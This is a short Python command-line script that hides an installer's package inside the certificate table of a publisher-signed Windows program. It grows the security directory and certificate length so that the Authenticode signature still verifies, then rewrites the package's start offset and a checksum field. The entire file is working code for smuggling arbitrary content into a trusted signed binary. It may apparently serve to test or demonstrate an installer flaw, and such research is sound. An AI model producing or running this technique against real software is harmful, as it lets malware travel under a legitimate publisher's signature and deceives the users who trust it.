#!/usr/bin/env python3
"""Hides a setup's package in the certificate table of a signed program, as
an attacker who has any program the publisher signed would: the table and
the security directory grow to hold it, so the signature still verifies,
and nothing marks an end offset, so a reader that takes the end of the file
as the package's end finds the package's trailer there. DataStart is moved
to where the package now lies; PackChecksum is 1234 (never compared).

    cert_carrier.py SIGNED_PROGRAM SETUP OUT
"""
import struct
import sys

TRAILER = 74
CHECKSUM_SKIPPED = 1234


def security_entry(image):
    """File offset of the security directory entry of a PE image."""
    pe = struct.unpack_from("<I", image, 60)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", image, optional)[0]
    return optional + (112 if magic == 0x20B else 96) + 4 * 8


def package_of(setup):
    """The package bytes of a setup: DataStart up to its stored end."""
    high, low = struct.unpack_from("<II", setup, 248)
    end = (high << 32) | low or len(setup)
    trailer = setup[end - TRAILER:end]
    data_start = struct.unpack_from("<I", trailer, 4)[0]
    return setup[data_start:end]


def main():
    program = bytearray(open(sys.argv[1], "rb").read())
    package = bytearray(package_of(open(sys.argv[2], "rb").read()))
    entry = security_entry(program)
    table, size = struct.unpack_from("<II", program, entry)
    if size == 0 or table + size != len(program):
        sys.exit("the program carries no certificate table at its end")
    # WIN_CERTIFICATE entries are 8-byte aligned: filler goes in front of
    # the package, whose trailer must stay at the very end.
    filler = (-len(package)) % 8
    start = len(program) + filler
    struct.pack_into("<I", package, len(package) - TRAILER + 4, start)
    struct.pack_into("<I", package, len(package) - TRAILER + 16, CHECKSUM_SKIPPED)
    grown = filler + len(package)
    struct.pack_into("<II", program, entry, table, size + grown)
    # The first WIN_CERTIFICATE now reaches to the end of the table.
    struct.pack_into("<I", program, table, size + grown)
    open(sys.argv[3], "wb").write(bytes(program) + bytes(filler) + bytes(package))


if __name__ == "__main__":
    main()
